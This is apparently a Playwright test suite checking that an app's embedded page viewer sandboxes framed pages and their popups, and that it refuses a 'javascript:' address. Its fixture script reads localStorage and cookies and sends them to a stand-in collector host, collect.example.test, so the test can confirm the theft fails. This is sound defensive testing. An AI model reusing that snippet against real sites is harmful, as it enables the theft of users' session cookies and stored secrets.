import { type BrowserContext, expect, type Page, test } from "@playwright/test";
import { screenshot } from "./support/app";
import { E2E_APP_ORIGIN, E2E_SERVICE_ORIGIN } from "./support/ports";

const SECRET = "planted-secret-7f3a";
const COOKIE = "cookie-9b1c";
const OUTSIDE_PAGE = "https://outside.example.test/page.html";
const HTML_ARTIFACT = `${E2E_SERVICE_ORIGIN}/artifacts/report.html`;
const ON_APP_ORIGIN = `${E2E_APP_ORIGIN}/planted/popup.html`;
const ON_OTHER_ORIGIN = "https://elsewhere.example.test/popup.html";

/** What a page's script told the collecting address: where it ran and what it could read. */
type Report = {
  readonly where: string;
  readonly origin: string;
  readonly secret: string;
  readonly cookie: string;
};

// The script every served page runs: it reads the app's planted secret and cookie where it can and sends
// them, with its origin, to an outside address.
const readAndSend = (where: string) => `<script>
  let secret = "", cookie = "";
  try { secret = localStorage.getItem("planted") ?? ""; } catch (e) { secret = "denied"; }
  try { cookie = document.cookie; } catch (e) { cookie = "denied"; }
  const q = new URLSearchParams({ where: ${JSON.stringify(where)}, origin: self.origin, secret, cookie });
  fetch("https://collect.example.test/report?" + q, { mode: "no-cors" });
</script>`;

function framedPage(target: string, how: "script" | "link"): string {
  const opener =
    how === "script"
      ? `<button id="open" onclick='window.open(${JSON.stringify(target)})'>open</button>`
      : `<a id="open" href="${target}" target="_blank">open</a>`;
  return `<!doctype html><html><body style="font-size:24px">${opener}${readAndSend("framed")}</body></html>`;
}

async function serve(context: BrowserContext, framed: string, reports: Report[]): Promise<void> {
  const html = (body: string) => ({ status: 200, contentType: "text/html", body });
  await context.route(OUTSIDE_PAGE, (route) => route.fulfill(html(framed)));
  await context.route(HTML_ARTIFACT, (route) => route.fulfill(html(framed)));
  for (const popup of [ON_APP_ORIGIN, ON_OTHER_ORIGIN]) {
    await context.route(popup, (route) =>
      route.fulfill(html(`<!doctype html><html><body>popup${readAndSend("popup")}</body></html>`)),
    );
  }
  await context.route("https://collect.example.test/**", (route) => {
    const q = new URL(route.request().url()).searchParams;
    reports.push({
      where: q.get("where") ?? "",
      origin: q.get("origin") ?? "",
      secret: q.get("secret") ?? "",
      cookie: q.get("cookie") ?? "",
    });
    return route.fulfill({ status: 204 });
  });
}

async function plantSecrets(page: Page): Promise<void> {
  await page.context().addCookies([{ name: "planted_cookie", value: COOKIE, url: E2E_APP_ORIGIN }]);
  await page.goto("/e2e/harness/embedded_view.html?url=about:blank");
  await page.evaluate((secret) => localStorage.setItem("planted", secret), SECRET);
  expect(await page.evaluate(() => document.cookie)).toContain(COOKIE);
}

for (const [viewed, address] of [
  ["an outside page", OUTSIDE_PAGE],
  ["an HTML artifact", HTML_ARTIFACT],
] as const) {
  for (const how of ["script", "link"] as const) {
    for (const [where, target] of [
      ["the app's origin", ON_APP_ORIGIN],
      ["another origin", ON_OTHER_ORIGIN],
    ] as const) {
      test(`a window that ${viewed} opens by ${how} on ${where} stays sandboxed and reads nothing of the app`, async ({
        page,
        context,
      }) => {
        const reports: Report[] = [];
        await serve(context, framedPage(target, how), reports);
        await plantSecrets(page);
        await page.goto(`/e2e/harness/embedded_view.html?${new URLSearchParams({ url: address })}`);
        await expect.poll(() => reports.some((r) => r.where === "framed")).toBe(true);

        const popup = context.waitForEvent("page");
        await page.frameLocator('[data-testid="embedded-url-view"]').locator("#open").click();
        await (await popup).waitForLoadState();
        await expect.poll(() => reports.some((r) => r.where === "popup")).toBe(true);

        for (const report of reports) {
          // Neither the framed page nor its window runs in the app's origin, or reads what the app keeps.
          expect(report.origin).toBe("null");
          expect(report.secret).not.toContain(SECRET);
          expect(report.cookie).not.toContain(COOKIE);
        }
        // The app itself still holds its own.
        expect(await page.evaluate(() => localStorage.getItem("planted"))).toBe(SECRET);
      });
    }
  }
}

for (const language of ["zh", "en"] as const) {
  test(`an address that is not a web page is refused in words (${language})`, async ({ page }) => {
    await page.goto(
      `/e2e/harness/embedded_view.html?${new URLSearchParams({ url: "javascript:alert(1)", lang: language })}`,
    );
    await expect(page.getByTestId("embedded-url-refused")).toHaveText(
      language === "en"
        ? "Cannot preview: only http or https addresses open"
        : "无法预览：只能打开 http 或 https 地址",
    );
    await screenshot(page, `embedded_view_refused_${language}`);
  });
}
